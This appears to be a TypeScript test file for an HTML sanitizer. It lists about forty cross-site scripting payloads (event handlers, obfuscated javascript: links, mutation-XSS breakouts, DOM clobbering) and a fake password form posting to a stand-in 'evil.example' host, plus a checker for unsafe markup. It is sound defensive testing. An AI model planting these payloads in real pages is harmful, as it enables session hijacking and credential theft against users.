// Hostile markup that server text may carry, and the checks that cleaned
// markup must pass. Used by the cleaner's own tests and by the browser tests,
// which show the whole corpus in the feed of a real browser. Every snippet that
// could run tries to set window.__pwned or to open an alert.

export const HOSTILE: [name: string, markup: string][] = [
  ['script element', '<script>window.__pwned=1</script>'],
  ['split script element', '<scr<script>ipt>window.__pwned=1</scr</script>ipt>'],
  ['image error handler', '<img src=x onerror="window.__pwned=1">'],
  ['encoded error handler', "<img src=x onerror=eval(atob('d2luZG93Ll9fcHduZWQ9MQ=='))>"],
  ['link click handler', '<a href="https://www.example.com/" onclick="window.__pwned=1">click</a>'],
  ['svg load handler', '<svg onload="window.__pwned=1"><circle r="5"/></svg>'],
  ['script inside svg', '<svg><script>window.__pwned=1</script></svg>'],
  ['svg link to script', '<svg><a xlink:href="javascript:window.__pwned=1"><text>x</text></a></svg>'],
  ['frame with script url', '<iframe src="javascript:window.__pwned=1"></iframe>'],
  ['frame with inline document', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  ['script link', '<a href="javascript:window.__pwned=1">link</a>'],
  ['mixed-case script link', '<a href="JaVaScRiPt:window.__pwned=1">link</a>'],
  ['script link split by a tab', '<a href="java&#x09;script:window.__pwned=1">tab</a>'],
  ['script link in entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">entities</a>'],
  ['script link after spaces', '<a href="  javascript:window.__pwned=1">spaces</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">vb</a>'],
  ['data document link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>'],
  ['protocol-relative link', '<a href="//evil.example/phish">elsewhere</a>'],
  ['image with script url', '<img src="javascript:window.__pwned=1">'],
  ['fake sign-in form', '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>'],
  ['button form action', '<button formaction="javascript:window.__pwned=1">go</button>'],
  ['focus handler with autofocus', '<input autofocus onfocus="window.__pwned=1">'],
  ['covering style', '<div style="position:fixed;inset:0;z-index:99999;background:url(javascript:window.__pwned=1)">cover</div>'],
  ['style element', '<style>ion-app{display:none}</style>'],
  ['outside stylesheet', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ['refresh to elsewhere', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base address', '<base href="https://evil.example/">'],
  ['object with script url', '<object data="javascript:window.__pwned=1"></object>'],
  ['embedded plug-in', '<embed src="https://evil.example/x.swf">'],
  ['mathml namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=window.__pwned=1>'],
  ['noscript attribute breakout', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
  ['template content', '<template><img src=x onerror=window.__pwned=1></template>'],
  ['comment breakout', '<!--><img src=x onerror=window.__pwned=1>-->'],
  ['raw-text element', '<xmp><img src=x onerror=window.__pwned=1></xmp>'],
  ['details toggle handler', '<details open ontoggle="window.__pwned=1">x</details>'],
  ['body load handler', '<body onload="window.__pwned=1">'],
  ['media source error handler', '<video><source onerror="window.__pwned=1"></video>'],
  ['marquee start handler', '<marquee onstart="window.__pwned=1">x</marquee>'],
  ['element ids that clobber the app', '<img src="x" id="fileLeaveDoc" name="getElementById">'],
  ['app layout class', '<div class="ion-page">cover</div>'],
  ['link that keeps its opener', '<a href="https://www.example.com/" target="_self" rel="opener">opener</a>'],
  ['download link', '<a href="https://www.example.com/x.apk" download>update</a>'],
  ['dialog overlay', '<dialog open>Your session ended. Sign in again.</dialog>'],
  ['popover overlay', '<div popover="manual" id="p">x</div>'],
];

/** Markup that stays as it is (apart from the safe link attributes). */
export const FORMATTING = '<p><b>bold</b> <i>italic</i> <u>under</u> <strong>strong</strong> <em>em</em> <s>old</s></p>' +
  '<h3>Heading</h3><ul><li>one</li></ul><ol><li>two</li></ol><blockquote>quote</blockquote>' +
  '<table><tbody><tr><td>cell</td></tr></tbody></table>' +
  '<a href="https://www.example.com/page">web</a> <a href="mailto:hr@example.com">mail</a> <a href="tel:+15550100">call</a>' +
  '<img src="/hr/Resource/Get?img=1" alt="picture"><br>';

/**
 * Lists what is unsafe in a subtree: forbidden elements, event handlers,
 * styling or naming attributes, addresses that run code, links that keep
 * their opener. Self-contained, so a browser test can run it in the page.
 */
export function unsafeParts(root: ParentNode): string[] {
  const problems: string[] = [];
  const forbidden = ['script', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'textarea', 'select', 'style',
    'link', 'meta', 'base', 'svg', 'math', 'template', 'noscript', 'dialog', 'xmp'];
  const els = Array.from(root.querySelectorAll('*'));
  for (const el of els) {
    const tag = el.tagName.toLowerCase();
    if (forbidden.includes(tag)) problems.push('element ' + tag);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      if (name.startsWith('on')) problems.push(`${tag} ${name}`);
      if (value.includes('__pwned')) problems.push(`${tag} ${name} carries code`);
      if (['style', 'class', 'id', 'name', 'srcset', 'formaction', 'action', 'popover', 'download'].includes(name)) problems.push(`${tag} ${name}`);
      if (['href', 'src', 'xlink:href', 'data', 'poster', 'cite'].includes(name)) {
        if (/^(javascript|vbscript|data):/.test(value) && !(tag === 'img' && /^data:image\//.test(value))) problems.push(`${tag} ${name}=${attr.value}`);
        if (value.startsWith('//')) problems.push(`${tag} ${name}=${attr.value}`);
      }
    }
    if (tag === 'a' && el.hasAttribute('href')) {
      if (el.getAttribute('target') !== '_blank' || !/\bnoopener\b/.test(el.getAttribute('rel') ?? '')) problems.push('link keeps its opener');
    }
  }
  return problems;
}

/** Cleans markup, shows it in a detached element and inspects it (run in a real browser). */
export async function inspectCleaned(markup: string): Promise<{ clean: string; again: string; problems: string[]; text: string }> {
  const { sanitizeHtml } = await import('./sanitize');
  const clean = sanitizeHtml(markup);
  const box = document.createElement('div');
  box.innerHTML = clean;
  return { clean, again: sanitizeHtml(clean), problems: unsafeParts(box), text: box.textContent ?? '' };
}
